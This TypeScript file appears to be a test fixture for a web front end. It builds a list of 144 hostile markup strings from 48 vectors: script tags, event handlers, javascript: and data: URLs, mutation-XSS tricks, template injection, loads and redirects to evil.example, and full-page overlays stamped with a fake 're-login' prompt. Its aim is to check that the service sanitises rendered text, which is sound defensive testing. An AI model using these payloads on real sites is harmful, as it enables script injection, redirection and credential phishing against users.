/**
 * Hostile markup for every text the service sends. Each payload that runs
 * sets `__ran` or opens a dialog; each overlay carries `stamp` so that a
 * covered nav bar or tab bar can be told from the page's own.
 */
export const stamp = 'PWN重新登录';

/**
 * The one statement shared by the payloads that run script. It holds no quotes, so it fits
 * unchanged inside double-quoted attributes, unquoted attributes, script elements and the
 * single-quoted string of the template expression.
 */
const run = 'window.__ran=1';
/**
 * The style goes into a double-quoted attribute, so it must contain no double quote itself. The
 * visible text is the stamp, which lets a test recognise the block wherever it ends up on the
 * page.
 */
const overlay = (style: string) => `<div style="${style}">${stamp}</div>`;

/**
 * The entries differ in how they take effect: event handlers, script URLs with altered case or an
 * encoded colon, loads from another host, and unbalanced tags that a parser rearranges. Some are
 * bare strings for places that expect an address or plain text. The overlays spell the position
 * property with CSS escapes or comments, or use offsets and transforms instead of fixed
 * positioning. A new entry adds three strings to the exported list, so these 48 give 144.
 */
const vectors = [
  `<script>${run}</script>`,
  `<script src="https://evil.example/x.js"></script>`,
  `<img src=x onerror="${run}">`,
  `<img src="https://evil.example/p.png">`,
  `<svg onload="${run}"></svg>`,
  `<svg><script>${run}</script></svg>`,
  `<svg><a href="javascript:${run}"><text y="20">x</text></a></svg>`,
  `<svg><animate onbegin="${run}" attributeName="x" dur="1s"/></svg>`,
  `<math><mi><style><img src=x onerror="${run}"></style></mi></math>`,
  `<a href="javascript:${run}">link</a>`,
  `<a href="JaVaScRiPt&colon;${run}">link</a>`,
  `<a href="data:text/html,<script>${run}</script>">link</a>`,
  `<iframe src="javascript:${run}"></iframe>`,
  `<iframe srcdoc="<script>parent.__ran=1</script>"></iframe>`,
  `<object data="data:text/html,<script>${run}</script>"></object>`,
  `<embed src="https://evil.example/x.swf">`,
  `<base href="https://evil.example/">`,
  `<form action="https://evil.example"><input name="p" autofocus onfocus="${run}"><button>提交</button></form>`,
  `<meta http-equiv="refresh" content="0;url=https://evil.example">`,
  `<link rel="stylesheet" href="https://evil.example/x.css">`,
  `<style>body{background:url(https://evil.example/b.png)}</style>`,
  `<details open ontoggle="${run}">x</details>`,
  `<body onload="${run}">`,
  `<video><source onerror="${run}"></video>`,
  `<audio src=x onerror="${run}"></audio>`,
  `<input onfocus="${run}" autofocus>`,
  `<marquee onstart="${run}">x</marquee>`,
  `<noscript><p title="</noscript><img src=x onerror=${run}>">`,
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${run}>`,
  `<svg></p><style><a id="</style><img src=1 onerror=${run}>">`,
  `<template><script>${run}</script></template>`,
  `<img src="x" srcset="https://evil.example/s.png 1x">`,
  `<div style="background:url(https://evil.example/c.png)">bg</div>`,
  `"><img src=x onerror=${run}>`,
  `'--><script>${run}</script>`,
  `javascript:${run}`,
  `data:text/html;base64,PHNjcmlwdD53aW5kb3cuX19yYW49MTwvc2NyaXB0Pg==`,
  `https://evil.example/avatar.png`,
  `//evil.example/a.png`,
  `{{constructor.constructor('${run}')()}}`,
  overlay('position:fixed;inset:0;z-index:99999;background:#fff'),
  overlay('p\\osition:fixed;top:0;left:0;width:100vw;height:100vh;z-index:9999;background:#fff'),
  overlay('p\\6f sition:fixed;top:0;left:0;width:100vw;height:100vh;background:#fff'),
  overlay('position/**/:fixed;top:0;left:0;width:100vw;height:100vh;background:#fff'),
  overlay('/*;*/position:fixed;top:0;left:0;width:100vw;height:100vh;background:#fff'),
  overlay('position:absolute;top:-500px;left:0;width:100vw;height:3000px;background:#fff'),
  overlay('transform:translateY(-400px);height:2000px;width:100vw;background:#fff'),
  overlay('margin-top:-2000px;height:5000px;background:#fff'),
];

/** Each vector alone and wrapped in ordinary text, so that it meets the sinks both bare and inside markup: over 100. */
export const markup: readonly string[] = vectors.flatMap((v) => [v, `标题 ${v} 尾`, `<p>${v}</p>`]);
